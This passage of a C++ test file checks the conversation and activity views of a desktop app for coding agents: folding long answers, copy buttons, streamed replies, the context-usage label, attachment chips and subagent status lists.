  const int64_t run = p.add("system", "delegated", body);
  const int64_t running = p.add("system", "delegated", run_body("running", 1));
  auto& win = p.open();
  // The number comes from the body's background field; the comparison stops after 15 characters,
  // the length of the label.
  EXPECT_EQ(win.text(fmt::format("run-status-{}", run)).substr(0, 15), "2 in background");
  EXPECT_TRUE(win.exists(fmt::format("bg-stop-{}", run)));
  // A run in the foreground has no such button, even while it is running.
  EXPECT_FALSE(win.exists(fmt::format("bg-stop-{}", running)));
  EXPECT_NE(win.text(fmt::format("step-{}-0", run)).find("answered \u00b7 click to read"), std::string::npos);
  // Unfolding replaces the hint with the answer, drawn as Markdown, so the asterisks are gone from
  // the text.
  win.click(fmt::format("step-{}-0", run));
  EXPECT_EQ(win.text(fmt::format("step-{}-0", run)).find("answered"), std::string::npos);
  EXPECT_NE(win.text(fmt::format("step-{}-0", run)).find("Take the first."), std::string::npos);
}

TEST(BotTextCard, FoldsLongAnswersAndUnfoldsOnClick) {
  LoadedPage p;
  std::string long_text;
  // Twenty lines of which the third is empty, so the text falls into two paragraphs. Folded, the
  // two lines above the gap stay and the fold row counts the other 18.
  for (int i = 1; i <= 20; ++i) long_text += (i == 3 ? std::string() : fmt::format("line {}", i)) + "\n";
  const int64_t id = p.add("bot", "text", {{"text", long_text}});
  const int64_t eight = p.add("bot", "text", {{"text", "1\n2\n3\n4\n5\n6\n7\n8"}});
  auto& win = p.open();
  EXPECT_EQ(win.text(fmt::format("msg-{}-fold", id)), "\u25b8 show 18 more lines");
  EXPECT_EQ(win.text(fmt::format("msg-row-{}", id)).find("line 4"), std::string::npos);
  // Eight lines are still shown whole, without a fold row.
  EXPECT_FALSE(win.exists(fmt::format("msg-{}-fold", eight)));
  win.click(fmt::format("msg-{}-fold", id));
  EXPECT_EQ(win.text(fmt::format("msg-{}-fold", id)), "\u25b4 show less");
  EXPECT_NE(win.text(fmt::format("msg-row-{}", id)).find("line 20"), std::string::npos);
}

TEST(ConversationPage, CopyButtonCopiesTheUntrimmedText) {
  LoadedPage p;
  const int64_t with = p.add("bot", "text", {{"text", "  copy me  "}});
  // Nothing but white space, so there is nothing to copy and the card gets no button.
  const int64_t blank = p.add("bot", "text", {{"text", " \n "}});
  // An approval has no "text" in its body, yet it can be copied.
  const int64_t approval = p.add("system", "approval", {{"approval_id", 1}, {"title", "T"}});
  auto& win = p.open();
  EXPECT_TRUE(win.exists(fmt::format("copy-{}", with)));
  EXPECT_FALSE(win.exists(fmt::format("copy-{}", blank)));
  EXPECT_TRUE(win.exists(fmt::format("copy-{}", approval)));
  win.hover(fmt::format("msg-row-{}", with));
  win.click(fmt::format("copy-{}", with));
  // The spaces at both ends must survive: the stored text is copied, not the one that was drawn.
  EXPECT_EQ(p.app.clipboard().text(), std::optional<std::string>("  copy me  "));
}

TEST(ConversationPage, CodeBlockCopyAndLinksOpenForTheSession) {
  LoadedPage p;
  const int64_t id = p.add("bot", "text", {{"text", "Run this:\n\n```sh\nls -la\n\n```"}});
  auto& win = p.open();
  // The 1 is the block's place in the message: the paragraph is block 0 and the code block follows
  // it.
  win.click(fmt::format("msg-{}-1-copy", id));
  // The empty line at the end of the block is not copied, nor is a final newline, which would run
  // the command on pasting into a shell.
  EXPECT_EQ(p.app.clipboard().text(), std::optional<std::string>("ls -la"));

  // A clicked path resolves against the session's worktree; one that is missing becomes a note.
  auto open = on_markdown_link(p.v, p.session);
  vn_ui::Context cx(p.app.app(), &win.window(), p.v.get());
  open(vn_term::links::Path{"docs/missing.md"}, cx);
  // Read from the store, where the note about the missing file is now the newest message.
  auto last = p.store().messages(p.session).value().back();
  EXPECT_EQ(last.role, "system");
  EXPECT_EQ(last.body["text"], "File not found: /nonexistent/wt/docs/missing.md");
  // Once the root view is gone the handler does nothing.
  auto orphan = on_markdown_link(std::weak_ptr<AppView>(), p.session);
  // The handler holds the view weakly, so an expired view is a case it must meet. The newest
  // message staying the same shows that no note was written.
  orphan(vn_term::links::Path{"x"}, cx);
  EXPECT_EQ(p.store().messages(p.session).value().back().id, last.id);
}

TEST(ConversationPage, LiveBubbleThinkingLineThenStreamedText) {
  LoadedPage p;
  p.add("user", "text", {{"text", "hi"}});
  // The bot counts as thinking while its session is in this set, and the live bubble stands for
  // that time.
  p.v->bots.thinking.insert(p.session);
  vn_ui::Context cx(p.app.app(), nullptr, p.v.get());
  // White space alone does not count as an answer, so the thinking line must stay.
  agents::handle_bot_event(*p.v, p.session, vn_bot::BotEvent::Delta{" \n "}, cx);
  auto& win = p.open();
  const std::string thinking = win.text(fmt::format("thinking-{}", p.session));
  EXPECT_NE(thinking.find("Thinking\u2026"), std::string::npos);
  agents::handle_bot_event(*p.v, p.session, vn_bot::BotEvent::Delta{"Hello **there**"}, cx);
  p.tick();
  EXPECT_FALSE(win.exists(fmt::format("thinking-{}", p.session)));
  // The mark at the end of the text shows that the answer is still being written.
  EXPECT_EQ(win.text(fmt::format("live-row-{}", p.session)), "\u25cf\nHello there\u258d");
  // More text: the bubble follows it, the finished paragraph kept and the new one parsed.
  agents::handle_bot_event(*p.v, p.session, vn_bot::BotEvent::Delta{"\n\n- one\n- t"}, cx);
  // The second list item comes in two pieces, "t" and "wo", so the unfinished end has to be parsed
  // again with each piece.
  agents::handle_bot_event(*p.v, p.session, vn_bot::BotEvent::Delta{"wo `x`"}, cx);
  p.tick();
  EXPECT_EQ(win.text(fmt::format("live-row-{}", p.session)), "\u25cf\nHello there\n\u2022\none\n\u2022\ntwo x\u258d");
  // Leaving the set ends the bubble at the next frame, without any further event from the bot.
  p.v->bots.thinking.erase(p.session);
  p.tick();
  EXPECT_FALSE(win.exists(fmt::format("live-row-{}", p.session)));
}

TEST(ConversationPage, HeaderStripAndContext) {
  LoadedPage p;
  p.add("bot", "text", {{"text", "Done: parser\nNeeds you: review the API"}});
  p.add("bot", "text", {{"text", "Left: tests"}});
  // Both numbers are stored as text under the session's id: ctx is what is used, ctxwin the size
  // of the window.
  ASSERT_TRUE(p.store().set_kv(fmt::format("ctx:{}", p.session), "150000"));
  ASSERT_TRUE(p.store().set_kv(fmt::format("ctxwin:{}", p.session), "200000"));
  ASSERT_TRUE(p.store().set_session_status(p.session, vn_core::store::SessionStatus::Archived));
  auto& win = p.open();
  // An archived session reads "ready" in the header.
  EXPECT_EQ(win.text("conversation-status"), "ready");
  EXPECT_EQ(win.text("conversation-branch"), "\ue725 vn/fix-login");
  // The limit is six tenths of the window, so 200000 gives 120k. The used amount may be larger and
  // is shown as it is.
  EXPECT_EQ(win.text("conversation-context"), "ctx 150k/120k");
  // Only the newest bot text feeds the strip.
  EXPECT_EQ(win.text("strip-0"), "Left\ntests");
  EXPECT_FALSE(win.exists("strip-1"));

  // A window so large that six times it wraps round 64 bits still gives the 200k ceiling.
  const std::pair<const char*, const char*> windows[] = {{"1000000", "ctx 150k/200k"},
                                                         {"0", "ctx 150k/200k"},
                                                         {"junk", "ctx 150k/200k"},
                                                         {"3074457345618258603", "ctx 150k/200k"},
                                                         {"100000", "ctx 150k/60k"}};
  for (const auto& [w, label] : windows) {
    ASSERT_TRUE(p.store().set_kv(fmt::format("ctxwin:{}", p.session), w));
    p.tick();
    EXPECT_EQ(win.text("conversation-context"), label) << w;
  }
}

TEST(UserCard, AttachmentsOpenOnlyWithCtrlHeld) {
  LoadedPage p;
  // Attachments may be stored as objects or as arrays of path, image and name; both forms must
  // give the same kind of chip.
  const int64_t id = p.add("user", "text",
                           vn::Json::parse(R"({"text":"see files","attachments":[
                             {"path":"/nonexistent/notes.txt","image":null,"name":"notes.txt"},
                             ["/nonexistent/b.log",null,"b.log"]]})"));
  // The path is a number, which makes the list unreadable.
  const int64_t bad = p.add("user", "text", vn::Json::parse(R"({"text":"bad list","attachments":[{"path":3}]})"));
  auto& win = p.open();
  EXPECT_EQ(win.text(fmt::format("att-{}-0", id)), "\U0001F4CE notes.txt");
  EXPECT_EQ(win.text(fmt::format("att-{}-1", id)), "\U0001F4CE b.log");
  EXPECT_FALSE(win.exists(fmt::format("att-{}-0", bad)));
  // A list that does not read as attachments is dropped whole; the bubble stays.
  EXPECT_NE(win.text(fmt::format("msg-row-{}", bad)).find("bad list"), std::string::npos);
  const size_t before = p.store().messages(p.session)->size();
  // A plain click must do nothing, so the message count stays the same.
  win.click(fmt::format("att-{}-0", id));
  EXPECT_EQ(p.store().messages(p.session)->size(), before);
  vn_ui::Modifiers ctrl;
  ctrl.control = true;
  win.click(fmt::format("att-{}-0", id), ctrl);
  auto after = p.store().messages(p.session).value();
  // Stops the test here if no note was added, as the lines below read the newest message as that
  // note.
  ASSERT_EQ(after.size(), before + 1);
  EXPECT_EQ(after.back().body["text"], "File not found: /nonexistent/notes.txt");
  // The note is drawn as the small grey plain note.
  EXPECT_TRUE(win.exists(fmt::format("msg-row-{}", after.back().id)));
}

TEST(Activity, SubagentsEventsAndLabels) {
  // A label is the first line, with an ellipsis if more follows. One line end at the close is
  // dropped, so "one\\n" stays plain, but "one\\n\\n" still has an empty second line and gets the
  // ellipsis.
  const std::pair<const char*, const char*> labels[] = {{"one", "one"},
                                                        {"one\ntwo", "one \u2026"},
                                                        {"one\n", "one"},
                                                        {"one\r\ntwo", "one \u2026"},
                                                        {"one\n\n", "one \u2026"}};
  for (const auto& [t, l] : labels) EXPECT_EQ(event_label(t), l) << t;

  vn_core::store::Message run;
  run.kind = "delegated";
  run.body = vn::Json::parse(R"({"steps":[{"subagent":"a","status":"completed"},{"subagent":7},{"title":"x"},
                                 {"subagent":"b"},{"subagent":null},{"subagent":"c","status":"failed"}]})");
  vn_core::store::Message other = run;
  // The same steps under another kind must add nothing, since subagents are read from delegated
  // runs only.
  other.kind = "text";
  // Entries need a subagent given as text, so 7, null and a missing one are left out. A missing
  // status becomes an empty string.
  EXPECT_EQ(subagent_entries({run, other}),
            (std::vector<SubagentEntry>{{"a", "completed"}, {"b", ""}, {"c", "failed"}}));

  LoadedPage p;
  for (int i = 1; i <= 20; ++i) ASSERT_TRUE(p.store().add_event(p.session, i == 20 ? "done" : "tool", fmt::format("event {}", i)));
  p.add("system", "delegated", run.body);
  p.v->switches.right_tab = view::RightTab::Activity;
  auto& win = p.open();
  EXPECT_EQ(win.text("activity-engine-line"), "Claude Code");
  auto events = win.find_all("event-");
  // Of 20 events the latest eight are drawn, 13 to 20, with the oldest of them first. The count is
  // asserted because front and back need a list that is not empty.
  ASSERT_EQ(events.size(), 8u);
  EXPECT_NE(events.front().text.find("event 13"), std::string::npos);
  EXPECT_NE(events.back().text.find("event 20"), std::string::npos);
  // Subagents stand newest first, the reverse of their order in the run: c, b, a. The empty status
  // of b is drawn as running.
  EXPECT_EQ(win.texts("activity-subagents"),
            (std::vector<std::string>{"\u2715", "c", "failed", "\u25d0", "b", "running", "\u2713", "a", "done"}));
}

TEST(Activity, WithoutASessionSaysSo) {
  LoadedPage p;
  // Cleared before the window opens, so the first frame already has no session to draw.
  p.v->core.selected.reset();
  p.v->switches.right_tab = view::RightTab::Activity;
  auto& win = p.open();
  EXPECT_EQ(win.text("activity-engine-line"), "No session.");
  EXPECT_NE(win.text("activity-events").find("Nothing yet."), std::string::npos);
  EXPECT_FALSE(win.exists("activity-subagents"));
}

}  // namespace
}  // namespace vendrel::conversation
